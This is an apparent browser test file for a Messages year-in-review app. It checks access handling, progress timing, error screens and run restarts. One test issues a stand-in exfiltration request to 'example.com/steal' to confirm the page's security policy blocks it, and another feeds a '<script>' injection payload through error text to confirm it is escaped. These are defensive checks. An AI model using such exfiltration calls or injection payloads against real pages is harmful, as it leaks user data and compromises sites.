// The screens before the deck: access check, analysis run with its progress
// display, errors, and what the built page loads.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import {
  ACCESS, PAGE_URL, activeScreen, bridgeCalls, clickAt, launchBrowser, openPage, settle, textOf,
} from './support.js';
import { emptyYear } from './records.js';

let browser;
before(async () => { browser = await launchBrowser(); });
after(() => browser?.close());

const progress = (page) => page.evaluate(() => ({
  width: document.getElementById('progress-fill').style.width,
  text: document.getElementById('progress-text').textContent,
}));

// Every (width, text) the loading screen showed, in order.
async function watchProgress(page) {
  await page.evaluate(() => {
    window.__progressSeen = [];
    const fill = document.getElementById('progress-fill');
    const text = document.getElementById('progress-text');
    new MutationObserver(() => {
      const state = `${fill.style.width} ${text.textContent}`;
      if (window.__progressSeen.at(-1) !== state) window.__progressSeen.push(state);
    }).observe(document.getElementById('screen-loading'), {
      subtree: true, childList: true, characterData: true, attributes: true,
    });
  });
  return () => page.evaluate(() => window.__progressSeen);
}

test("the page's policy blocks what a script of the page would fetch from outside", async () => {
  const { page, requests, context } = await openPage(browser);
  const outcome = await page.evaluate(async () => {
    window.__blocked = [];
    document.addEventListener('securitypolicyviolation',
      (event) => window.__blocked.push(`${event.effectiveDirective} ${event.blockedURI}`));
    const fetched = await fetch('https://example.com/steal?data=1').then(() => 'fetched', () => 'refused');
    const image = await new Promise((resolve) => {
      const img = new Image();
      img.onload = () => resolve('loaded');
      img.onerror = () => resolve('refused');
      img.src = 'https://example.com/pixel.png';
    });
    return { fetched, image };
  });
  // The reports come as events of their own (no timer: the page's clock stands still).
  const blocked = () => page.evaluate(() => window.__blocked.slice().sort());
  for (let i = 0; i < 100 && (await blocked()).length < 2; i++) await new Promise((resolve) => setTimeout(resolve, 20));
  outcome.blocked = await blocked();
  assert.deepEqual(outcome, {
    fetched: 'refused',
    image: 'refused',
    blocked: ['connect-src https://example.com/steal?data=1', 'img-src https://example.com/pixel.png'],
  });
  // Never even asked of the network.
  assert.deepEqual(requests, [PAGE_URL]);
  await context.close();
});

test('the built page loads nothing but itself and renders in its own fonts', async () => {
  const { page, requests, pageErrors, context } = await openPage(browser);
  assert.deepEqual(requests, [PAGE_URL]);
  assert.deepEqual(pageErrors, []);

  const faces = await page.evaluate(async () => {
    await Promise.all([...document.fonts].map((face) => face.load()));
    return [...document.fonts].map((f) => `${f.family.replaceAll('"', '')} ${f.weight} ${f.status}`).sort();
  });
  assert.deepEqual(faces, [
    'Space Grotesk 400 loaded', 'Space Grotesk 500 loaded', 'Space Grotesk 600 loaded', 'Space Grotesk 700 loaded',
    'Space Mono 700 loaded',
  ]);

  // The faces the engine really drew with (by their PostScript names), not
  // just what the style sheet asks for.
  const cdp = await context.newCDPSession(page);
  await cdp.send('DOM.enable');
  await cdp.send('CSS.enable');
  const { root } = await cdp.send('DOM.getDocument');
  const drawnWith = async (selector) => {
    const { nodeId } = await cdp.send('DOM.querySelector', { nodeId: root.nodeId, selector });
    const { fonts } = await cdp.send('CSS.getPlatformFontsForNode', { nodeId });
    return fonts.filter((f) => f.isCustomFont).map((f) => f.postScriptName);
  };
  for (const [selector, face] of [
    ['h1', 'SpaceMono-Bold'], ['#screen-welcome .subtitle', 'SpaceGroteskLight-Medium'],
    ['#btn-get-started', 'SpaceGroteskLight-Bold'], ['#screen-welcome .feature span:last-child', 'SpaceGroteskLight-SemiBold'],
  ]) {
    assert.deepEqual(await drawnWith(selector), [face], selector);
  }
  await context.close();
});

test('the screens hold their fixed texts and the badge shows the year under review', async () => {
  const { page, context } = await openPage(browser);
  const texts = await page.evaluate(() => {
    const grab = (selector) => [...document.querySelectorAll(selector)].map((node) => {
      const copy = node.cloneNode(true);
      for (const br of copy.querySelectorAll('br')) br.replaceWith('/');
      return copy.textContent.replace(/\s+/g, ' ').trim();
    });
    return {
      title: document.title,
      lang: document.documentElement.lang,
      viewport: document.querySelector('meta[name=viewport]').content,
      welcome: grab('#screen-welcome .card > :not(.features):not(.welcome-actions), #screen-welcome .feature > *, ' +
        '#screen-welcome .welcome-actions > :not([hidden])'),
      permission: grab('#screen-permission .card > :not(.steps):not(.buttons-row), #screen-permission .step, #screen-permission .btn'),
      loading: grab('#screen-loading .card > *'),
      error: grab('#screen-error .card > *'),
      deck: grab('.bloomed-hint'),
    };
  });
  assert.deepEqual(texts, {
    title: 'Chatbloomed',
    lang: 'en',
    viewport: 'width=device-width, initial-scale=1',
    welcome: [
      '✨ 2031 ✨', 'Messages/Bloomed', 'Your year in messages,/beautifully bloomed',
      '📊', 'See your messaging stats', '😬', 'Find out who ghosted you', '😂', 'Discover your top emojis',
      '🔒', '100% private & offline', 'Skip the sad cards', "Let's Go! →", 'Open an iPhone backup…',
      '🍎 Your data never leaves your Mac',
    ],
    permission: [
      '🔐', 'Permission Needed!', 'To read your messages, macOS requires Disk Access',
      '1. Click "Open Settings" below', '2. Press + and choose "Chatbloomed" in Applications (or wherever you keep it)',
      '3. Toggle it ON', '4. Click "Quit & Reopen" when macOS asks', 'Open Settings', 'Try Again', '',
      '🔒 Your messages stay on your Mac./Nothing is uploaded anywhere.',
    ],
    loading: ['📱', 'Crunching the numbers...', '', 'Starting...'],
    error: ['😕', 'Oops! Something Broke', '', 'Try Again'],
    deck: ['Tap to continue'],
  });
  assert.equal(await activeScreen(page), 'screen-welcome');
  await context.close();
});

test('the access check leads to the screen its answer calls for', async (t) => {
  const noAccess = (reason) => ({ result: { hasAccess: false, reason } });
  const BUSY = 'Messages is busy right now — try again in a moment';
  const DAMAGED = 'The Messages database looks damaged';
  const UNREADABLE = 'The Messages database could not be read';
  const failure = (name, reason, message) => ({
    name, answer: noAccess(reason), screen: 'screen-error', message, detail: reason,
  });
  // Only a denial is cured by granting access; every other failure gets the
  // error screen in plain words, with the host's text underneath for support.
  const cases = [
    { name: 'access', answer: ACCESS, screen: 'screen-loading', analysed: true },
    // No Messages here: the iPhone backups are offered instead.
    {
      name: 'no database', answer: noAccess('not_found'), screen: 'screen-backups',
      calls: [['list_years'], ['describe_home'], ['check_permissions'], ['list_backups']],
    },
    { name: 'denied', answer: noAccess('permission_denied'), screen: 'screen-permission' },
    failure('a locked store', 'busy: database is locked', BUSY),
    failure('a busy store, by its code alone', 'busy: snapshot in use', BUSY),
    failure('a file that is not a database', 'damaged: file is not a database', DAMAGED),
    failure('a damaged store, by its code alone', 'damaged: index corrupted', DAMAGED),
    failure('an empty file', 'query_error: no such table: message', DAMAGED),
    failure('any other reason, markup shown literally', 'error: EPERM <i>x</i>', UNREADABLE),
    { name: 'no reason', answer: { result: { hasAccess: false } }, screen: 'screen-error', message: UNREADABLE },
    {
      name: 'check failed, markup shown literally',
      answer: { error: 'Command check_permissions not found <b>&amp;</b>' },
      screen: 'screen-error',
      message: 'Failed to check permissions: Command check_permissions not found <b>&amp;</b>',
    },
  ];
  for (const c of cases) {
    await t.test(c.name, async () => {
      const { page, context } = await openPage(browser, {
        bridge: { check_permissions: [c.answer], analyze_messages: ['hold'] },
      });
      await clickAt(page, '#btn-get-started');
      assert.equal(await activeScreen(page), c.screen);
      const calls = await bridgeCalls(page);
      // This host lists no years: the page asks again once it has access.
      assert.deepEqual(calls, c.calls ?? (c.analysed
        ? [['list_years'], ['describe_home'], ['check_permissions'], ['list_years'], ['analyze_messages', { year: 2031 }]]
        : [['list_years'], ['describe_home'], ['check_permissions']]));
      if (c.message !== undefined) {
        assert.deepEqual(await page.evaluate(() => {
          const box = document.getElementById('error-message');
          return {
            message: box.firstChild.textContent,
            detail: box.querySelector('.error-detail')?.textContent,
            elements: box.querySelectorAll('*').length,
          };
        }), { message: c.message, detail: c.detail, elements: c.detail ? 1 : 0 });
      }
      await context.close();
    });
  }
});

test('a failed analysis shows its error after the prefix, and the error screen goes back to welcome', async () => {
  const hostError = 'Failed to open database: unable to open database file <script>alert(1)</script>';
  const { page, context } = await openPage(browser, {
    bridge: { check_permissions: [ACCESS], analyze_messages: [{ error: hostError }] },
  });
  await clickAt(page, '#btn-get-started');
  assert.equal(await activeScreen(page), 'screen-error');
  assert.equal(await textOf(page, '#error-message'), 'Analysis failed: ' + hostError);
  assert.equal(await page.evaluate(() => document.querySelectorAll('#error-message *').length), 0);

  await page.clock.runFor(3000); // the stopped ticker changes nothing any more
  assert.equal(await activeScreen(page), 'screen-error');

  await clickAt(page, '#btn-retry');
  assert.equal(await activeScreen(page), 'screen-welcome');
  assert.equal((await bridgeCalls(page)).length, 5, 'going back calls no command');
  await context.close();
});

test('opened after its web process ended, the page says so on its error screen and reloads from the start',
  async () => {
    const { page, context } = await openPage(browser, { hash: '#page-ended' });
    assert.equal(await activeScreen(page), 'screen-error');
    assert.equal(await textOf(page, '#error-message'),
      'The window stopped unexpectedly and has been brought back. Reload to start again.');
    assert.equal(await textOf(page, '#btn-retry'), 'Reload');

    await Promise.all([page.waitForEvent('load'), clickAt(page, '#btn-retry')]);
    assert.equal(page.url(), PAGE_URL);
    assert.equal(await activeScreen(page), 'screen-welcome');
    assert.equal(await textOf(page, '#btn-retry'), 'Try Again');
    await context.close();
  });

test('the permission screen opens the settings and checks again', async () => {
  const denied = { result: { hasAccess: false, reason: 'permission_denied' } };
  const { page, context, consoleLines } = await openPage(browser, {
    bridge: {
      check_permissions: [denied, denied, ACCESS],
      open_system_settings: [{ result: null }, { error: 'open failed' }],
      analyze_messages: ['hold'],
    },
  });
  await clickAt(page, '#btn-get-started');
  assert.equal(await activeScreen(page), 'screen-permission');

  await clickAt(page, '#btn-open-settings');
  await clickAt(page, '#btn-open-settings');
  assert.equal(await activeScreen(page), 'screen-permission');
  assert.deepEqual(consoleLines, ['Failed to open settings: open failed']);

  assert.equal(await textOf(page, '#permission-status'), '');
  await clickAt(page, '#btn-try-again'); // still denied
  assert.equal(await activeScreen(page), 'screen-permission');
  assert.equal(await textOf(page, '#permission-status'),
    'Still no access — if you just switched it on, quit and reopen Chatbloomed', 'the retry shows it happened');
  await clickAt(page, '#btn-try-again'); // granted meanwhile
  assert.equal(await activeScreen(page), 'screen-loading');

  assert.deepEqual((await bridgeCalls(page)).map(([name]) => name), [
    'list_years', 'describe_home', 'check_permissions', 'open_system_settings', 'open_system_settings', 'check_permissions',
    'check_permissions', 'list_years', 'analyze_messages',
  ]);
  await context.close();
});

test('the progress display ticks every 300 ms up to 90 % while the analysis runs', async () => {
  const { page, context } = await openPage(browser, { bridge: { check_permissions: [ACCESS], analyze_messages: ['hold'] } });
  await clickAt(page, '#btn-get-started');
  assert.deepEqual(await progress(page), { width: '0%', text: 'Starting...' });
  await page.clock.runFor(299);
  assert.deepEqual(await progress(page), { width: '0%', text: 'Starting...' });
  await page.clock.runFor(1);

  const ticks = [
    ['10%', 'Reading your messages...'], ['20%', 'Reading your messages...'],
    ['30%', 'Counting your emojis...'], ['40%', 'Counting your emojis...'],
    ['50%', 'Finding who ghosted you...'], ['60%', 'Finding who ghosted you...'], ['70%', 'Finding who ghosted you...'],
    ['80%', 'Calculating your stats...'], ['90%', 'Calculating your stats...'], ['90%', 'Calculating your stats...'],
  ];
  for (const [i, [width, text]] of ticks.entries()) {
    if (i > 0) await page.clock.runFor(300);
    assert.deepEqual(await progress(page), { width, text }, `tick ${i + 1}`);
  }
  await page.clock.runFor(30_000); // a slow analysis holds at 90 %
  assert.deepEqual(await progress(page), { width: '90%', text: 'Calculating your stats...' });

  await settle(page, { result: emptyYear() });
  assert.deepEqual(await progress(page), { width: '100%', text: 'Done!' });
  await page.clock.runFor(499);
  assert.equal(await activeScreen(page), 'screen-loading');
  await page.clock.runFor(1);
  assert.equal(await activeScreen(page), 'screen-bloomed');
  await context.close();
});

test('an analysis answering within 300 ms goes straight from Starting to Done', async () => {
  const { page, context } = await openPage(browser, { bridge: { check_permissions: [ACCESS], analyze_messages: ['hold'] } });
  const seen = await watchProgress(page);
  await clickAt(page, '#btn-get-started');
  await page.clock.runFor(250);
  await settle(page, { result: emptyYear() });
  await page.clock.runFor(400);
  assert.deepEqual(await seen(), ['0% Starting...', '100% Done!']);
  await context.close();
});

test('a second run starts again at 0 % with a fresh analysis, after Start Over or an error', async () => {
  const { page, context } = await openPage(browser, {
    bridge: { check_permissions: [ACCESS], analyze_messages: [{ result: emptyYear(2031) }, 'hold'] },
  });
  // As drawn now: a bar animating down from the last run's 100 % would still be wide.
  const drawnFillWidth = () => page.evaluate(() => parseFloat(getComputedStyle(document.getElementById('progress-fill')).width));

  await clickAt(page, '#btn-get-started');
  await page.clock.runFor(500);
  for (let i = 0; i < 11; i++) {
    await page.keyboard.press('ArrowRight');
    await page.clock.runFor(100);
  }
  await clickAt(page, '.bloomed-card.active .btn-secondary'); // Start Over
  assert.equal(await activeScreen(page), 'screen-welcome');

  await clickAt(page, '#btn-get-started'); // second run
  assert.equal(await activeScreen(page), 'screen-loading');
  assert.deepEqual(await progress(page), { width: '0%', text: 'Starting...' });
  assert.ok(await drawnFillWidth() <= 3, 'only the bar\'s black edge shows');
  await page.clock.runFor(1500);
  await settle(page, { error: 'disk I/O error' });
  assert.equal(await textOf(page, '#error-message'), 'Analysis failed: disk I/O error');
  await clickAt(page, '#btn-retry');

  await clickAt(page, '#btn-get-started'); // third run, after an error
  assert.deepEqual(await progress(page), { width: '0%', text: 'Starting...' });
  assert.ok(await drawnFillWidth() <= 3);
  await settle(page, { result: emptyYear(1999) });
  await page.clock.runFor(500);
  assert.equal(await textOf(page, '.bloomed-card.active .badge'), '✨ 1999 ✨', 'the deck is built from the new record');
  assert.equal((await bridgeCalls(page)).filter(([name]) => name === 'analyze_messages').length, 3);
  await context.close();
});

test("Let's Go after going back starts a fresh run; the abandoned run's answer is dropped", async () => {
  const { page, context } = await openPage(browser, { bridge: { check_permissions: [ACCESS], analyze_messages: ['hold'] } });
  await clickAt(page, '#btn-get-started');
  await page.clock.runFor(900);
  assert.deepEqual(await progress(page), { width: '30%', text: 'Counting your emojis...' });
  // Start Over and every other way back go through the welcome screen.
  await page.evaluate(() => showScreen('welcome'));

  await clickAt(page, '#btn-get-started');
  assert.equal(await activeScreen(page), 'screen-loading');
  // This host cannot list years, so each run asks again before analysing.
  assert.deepEqual((await bridgeCalls(page)).filter(([name]) => name !== 'list_years' && name !== 'describe_home'), [
    ['check_permissions'], ['analyze_messages', { year: 2031 }], ['check_permissions'], ['analyze_messages', { year: 2031 }],
  ]);
  // The first run's ticker is gone: the bar counts for the new run alone.
  await page.clock.runFor(300);
  assert.deepEqual(await progress(page), { width: '10%', text: 'Reading your messages...' });

  await settle(page, { result: emptyYear(1999) }); // the abandoned run answers
  await page.clock.runFor(1000);
  assert.equal(await activeScreen(page), 'screen-loading');
  assert.deepEqual(await progress(page), { width: '40%', text: 'Counting your emojis...' });
  assert.equal(await page.evaluate(() => state.record), null);

  await settle(page, { result: emptyYear(2031) });
  await page.clock.runFor(500);
  assert.equal(await activeScreen(page), 'screen-bloomed');
  assert.equal(await textOf(page, '.bloomed-card.active .badge'), '✨ 2031 ✨');
  await context.close();
});

test("an abandoned run's failure shows no error over the new run", async () => {
  const { page, context } = await openPage(browser, { bridge: { check_permissions: [ACCESS], analyze_messages: ['hold'] } });
  await clickAt(page, '#btn-get-started');
  await page.evaluate(() => showScreen('welcome'));
  await clickAt(page, '#btn-get-started');
  await settle(page, { error: 'disk I/O error' });
  assert.equal(await activeScreen(page), 'screen-loading');
  await settle(page, { result: emptyYear(2031) });
  await page.clock.runFor(500);
  assert.equal(await activeScreen(page), 'screen-bloomed');
  await context.close();
});

test('presses while a check is pending start one run, and the year stays the one read at start', async () => {
  const { page, context } = await openPage(browser, {
    time: new Date('2031-12-31T23:59:00'),
    bridge: { check_permissions: ['hold'], analyze_messages: [{ result: emptyYear(2031) }] },
  });
  await page.clock.fastForward('02:00'); // past New Year while the page is open
  await clickAt(page, '#btn-get-started');
  await clickAt(page, '#btn-get-started');
  await settle(page, ACCESS);
  await page.clock.runFor(500);
  assert.equal(await activeScreen(page), 'screen-bloomed');
  assert.deepEqual(await bridgeCalls(page), [['list_years'], ['describe_home'], ['check_permissions'], ['list_years'], ['analyze_messages', { year: 2031 }]]);
  assert.equal(await textOf(page, '#welcome-badge'), '✨ 2031 ✨');
  await context.close();
});
